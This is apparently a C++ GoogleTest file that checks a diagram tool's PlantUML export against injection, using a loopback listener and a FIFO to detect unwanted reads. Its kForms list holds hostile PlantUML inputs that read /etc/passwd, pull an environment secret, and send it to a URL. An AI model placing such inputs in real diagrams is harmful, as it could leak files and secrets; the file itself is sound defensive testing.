// Model text tried as an attacker would on every PlantUML output: labels
// and descriptions holding PlantUML's directives, functions and tags are
// drawn by the real PlantUML (Debian's) as written, and nothing of a file,
// the environment or the network reaches the picture. A loopback listener
// stands for the network and a FIFO for a file that would block a reader:
// PlantUML must open neither. All outputs go through one Java run, and one
// more run goes through `diagram --format svg` itself.

#include <arpa/inet.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdio>
#include <fstream>
#include <map>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "support/file_io.h"
#include "support/process.h"
#include "support/utf8.h"
#include "plantuml_fixture.h"
#include "temp_dir.h"
#include "test_text.h"

namespace trovlet {
namespace {

namespace fs = std::filesystem;

constexpr const char* kSecretName = "TROVLET_PROBE_SECRET";
constexpr const char* kSecret = "s3cr3t-7f2a9c";

// Answers every connection on a loopback port with a 404 and keeps the
// request lines; stops with the test.
class LoopbackListener {
 public:
  LoopbackListener() {
    fd_ = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t size = sizeof address;
    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), size) != 0 || ::listen(fd_, 16) != 0 ||
        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &size) != 0)
      return;
    port_ = ntohs(address.sin_port);
    thread_ = std::thread([this] { serve(); });
  }
  ~LoopbackListener() {
    stop_ = true;
    if (thread_.joinable()) thread_.join();
    if (fd_ >= 0) ::close(fd_);
  }

  int port() const { return port_; }
  std::vector<std::string> requests() {
    std::lock_guard<std::mutex> lock(mutex_);
    return requests_;
  }

 private:
  void serve() {
    while (!stop_) {
      pollfd waiting{fd_, POLLIN, 0};
      if (::poll(&waiting, 1, 50) <= 0) continue;
      const int client = ::accept(fd_, nullptr, nullptr);
      if (client < 0) continue;
      std::string request(4096, '\0');
      pollfd reading{client, POLLIN, 0};
      ssize_t got = ::poll(&reading, 1, 1000) > 0 ? ::read(client, request.data(), request.size()) : 0;
      request.resize(got > 0 ? static_cast<size_t>(got) : 0);
      {
        std::lock_guard<std::mutex> lock(mutex_);
        requests_.push_back(request.substr(0, request.find('\r')));
      }
      const std::string answer = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
      [[maybe_unused]] ssize_t sent = ::write(client, answer.data(), answer.size());
      ::close(client);
    }
  }

  int fd_ = -1;
  int port_ = 0;
  std::atomic<bool> stop_{false};
  std::thread thread_;
  std::mutex mutex_;
  std::vector<std::string> requests_;
};

// A FIFO that notes whether anyone opened it for reading, and then lets the
// reader go (an end of file) instead of leaving it blocked.
class WatchedFifo {
 public:
  explicit WatchedFifo(fs::path path) : path_(std::move(path)) {
    if (::mkfifo(path_.c_str(), 0600) != 0) return;
    thread_ = std::thread([this] {
      while (!stop_) {
        const int fd = ::open(path_.c_str(), O_WRONLY | O_NONBLOCK);
        if (fd >= 0) {
          opened_ = true;
          ::close(fd);
        }
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
      }
    });
  }
  ~WatchedFifo() {
    stop_ = true;
    if (thread_.joinable()) thread_.join();
  }
  const fs::path& path() const { return path_; }
  bool opened() const { return opened_; }

 private:
  fs::path path_;
  std::atomic<bool> stop_{false};
  std::atomic<bool> opened_{false};
  std::thread thread_;
};

// The texts of an SVG picture, entities decoded, runs of white space as one
// space, one text a line.
std::string shown_texts(const std::string& svg) {
  std::string shown;
  for (size_t at = svg.find("<text"); at != std::string::npos; at = svg.find("<text", at + 1)) {
    const size_t open_end = svg.find('>', at);
    if (open_end == std::string::npos || svg[open_end - 1] == '/') continue;
    const size_t close = svg.find("</text>", open_end);
    if (close == std::string::npos) break;
    std::string text;
    for (size_t i = open_end + 1; i < close; ++i) {
      if (svg[i] != '&') {
        text += svg[i];
        continue;
      }
      const size_t semi = svg.find(';', i);
      const std::string entity = svg.substr(i + 1, semi - i - 1);
      static const std::map<std::string, std::string> named = {
          {"lt", "<"}, {"gt", ">"}, {"amp", "&"}, {"quot", "\""}, {"apos", "'"}};
      if (auto found = named.find(entity); found != named.end()) {
        text += found->second;
      } else if (!entity.empty() && entity[0] == '#') {
        const unsigned long code =
            entity[1] == 'x' ? std::stoul(entity.substr(2), nullptr, 16) : std::stoul(entity.substr(1));
        if (code == 0xA0) {
          text += ' ';
        } else {
          utf8_append(text, static_cast<char32_t>(code));
        }
      }
      i = semi;
    }
    shown += replace_all(text, "\xC2\xA0", " ");
    shown += '\n';
  }
  std::string squeezed;
  for (char c : shown) {
    if (c == ' ' && !squeezed.empty() && squeezed.back() == ' ') continue;
    squeezed += c;
  }
  return squeezed;
}

// Each form PlantUML would read; "{port}" and "{fifo}" are filled in.
const std::vector<std::string> kForms = {
    "%getenv('TROVLET_PROBE_SECRET')",
    "%date() and 100%",
    "!include /etc/passwd",
    // Before the URL, whose failure would end PlantUML's reading.
    "!include {fifo}",
    "!include http://127.0.0.1:{port}/include?v=%getenv('TROVLET_PROBE_SECRET')",
    "!includeurl http://127.0.0.1:{port}/includeurl",
    "!pragma teoz true",
    "!theme spacelab from http://127.0.0.1:{port}/themes",
    "!define PAYLOAD stolen",
    "@enduml",
    "@startuml",
    "end note",
    "endnote",
    "' a comment",
    "/' a block",
    "ends with a backslash \\",
    "<img:/etc/passwd>",
    "<img:http://127.0.0.1:{port}/image.png>",
    "[[http://127.0.0.1:{port}/link]]",
    "<U+0025>getenv('HOME')",
    "**bold** //italic// --struck-- __under__ ~~wave~~ ~escaped &#37;",
    "\\n \\t \\l \\r \\\\ backslash escapes",
    "* bullet",
    "# numbered",
    "= heading",
    "|table|cell|",
    ".. rule ..",
    // Quotes the sequence and state diagrams take for double quotes, and an
    // underline, which most diagrams draw.
    "\u201Ccurly\u201D \u00ABangled\u00BB",
    "__underlined__ a__b",
    // A diagram embedded in a note, left open.
    "{{",
};


class PlantUmlHostile : public TempDirTest {
 protected:
  std::string fill(const std::string& form) const {
    return replace_all(replace_all(form, "{port}", std::to_string(listener_.port())), "{fifo}", fifo_->path().string());
  }

  // The model with every label slot holding its form; `plain` puts plain
  // words there instead (the baseline of the diff).
  std::string model(bool plain) const {
    std::string description = "A first line";
    for (const std::string& form : kForms) description += "\n" + fill(form);
    // A lone carriage return ends a line for PlantUML too, and blanks
    // before a directive do not hide it.
    description += "\nafter a return\r!include /etc/passwd\n  \t!include /etc/passwd\nPAYLOAD";
    return plantuml_slot_model([&](size_t i) { return plain ? "Plain " + std::to_string(i) : label(i); },
                               plain ? "Plain" : description);
  }

  std::string label(size_t i) const {
    char tag[32];
    std::snprintf(tag, sizeof tag, "H%02zu ", i);
    return tag + fill(kForms[i]);
  }

  ProcessOutput trovlet(std::vector<std::string> args, std::vector<std::string> env = {}) {
    return run_trovlet(dir_, std::move(args), std::move(env));
  }

  // What no picture may hold, and what each must show.
  void expect_literal(const std::string& name, const std::string& puml, const std::string& svg, bool notes) {
    EXPECT_EQ(svg.find(kSecret), std::string::npos) << name << " shows the environment";
    EXPECT_EQ(svg.find(passwd_line_), std::string::npos) << name << " shows /etc/passwd";
    const std::string shown = shown_texts(svg);
    for (size_t i = 0; i < kForms.size(); ++i) {
      const std::string written = fill(kForms[i]);
      // A label is drawn where the text declares it; a note line wherever
      // descriptions are shown.
      if (puml.find(label(i).substr(0, 4)) != std::string::npos) {
        EXPECT_NE(shown.find(label(i)), std::string::npos) << name << ": label " << label(i) << " not drawn as written";
      }
      if (notes) {
        EXPECT_NE(shown.find("\n" + written + "\n"), std::string::npos) << name << ": note line " << written;
      }
    }
    if (notes) {
      EXPECT_NE(shown.find("\nPAYLOAD\n"), std::string::npos) << name;
      // A lone carriage return ends the line, read from a file as from
      // standard input (which drops a raw one, joining the lines).
      const size_t after = shown.find("\nafter a return\n");
      ASSERT_NE(after, std::string::npos) << name;
      const size_t shown_next = shown.find_first_not_of('\n', after + 15);
      EXPECT_EQ(shown.substr(shown_next, 21), "!include /etc/passwd\n") << name;
    }
  }

  LoopbackListener listener_;
  std::unique_ptr<WatchedFifo> fifo_;
  std::string passwd_line_;
};

TEST_F(PlantUmlHostile, EveryTextIsDrawnAsWrittenAndNothingIsRead) {
  ASSERT_NE(listener_.port(), 0);
  fifo_ = std::make_unique<WatchedFifo>(dir_ / "blocking.fifo");
  passwd_line_ = read_or_empty("/etc/passwd");
  passwd_line_ = passwd_line_.substr(0, passwd_line_.find('\n'));
  ASSERT_FALSE(passwd_line_.empty());

  fs::create_directories(dir_ / "base");
  std::ofstream(dir_ / "m.trov") << model(false);
  std::ofstream(dir_ / "base" / "m.trov") << model(true);

  // Every PlantUML output: the nine kinds, the descriptions, the ER export.
  const std::vector<PlantUmlOutput> outputs = plantuml_outputs("", "m.trov", "base/m.trov");
  fs::create_directories(dir_ / "puml");
  std::vector<fs::path> files;
  for (const auto& [name, args] : outputs) {
    ProcessOutput run = trovlet(args);
    ASSERT_EQ(run.status, 0) << name << ": " << run.err;
    files.push_back(dir_ / "puml" / (name + ".puml"));
  }

  // One Java run for all of them, with the secret in its environment.
  std::optional<ProcessOutput> rendered =
      run_plantuml({"-tsvg"}, files, dir_ / "svg", {std::string(kSecretName) + "=" + kSecret});
  if (!rendered) GTEST_SKIP() << "Debian's plantuml or java is not installed";
  EXPECT_EQ(rendered->status, 0) << rendered->err;

  for (const auto& [name, args] : outputs) {
    const std::string puml = read_or_empty(dir_ / "puml" / (name + ".puml"));
    Result<std::string> svg = read_file(dir_ / "svg" / (name + ".svg"));
    ASSERT_TRUE(svg.ok()) << "no picture of " << name;
    expect_literal(name, puml, *svg, name.find("notes") != std::string::npos);
  }

  // And through the command's own rendering.
  ProcessOutput svg = trovlet({"diagram", "--show-description", "--format", "svg", "-o", "d", "m.trov"},
                              {std::string(kSecretName) + "=" + kSecret});
  EXPECT_EQ(svg.status, 0) << svg.err;
  if (svg.status == 0) {
    const std::string puml = read_or_empty(dir_ / "puml" / "trov-notes.puml");
    expect_literal("diagram --format svg", puml, read_or_empty(dir_ / "d.svg"), true);
  }

  EXPECT_EQ(listener_.requests(), std::vector<std::string>{}) << "PlantUML reached the network";
  EXPECT_FALSE(fifo_->opened()) << "PlantUML opened the FIFO";
}

}  // namespace
}  // namespace trovlet
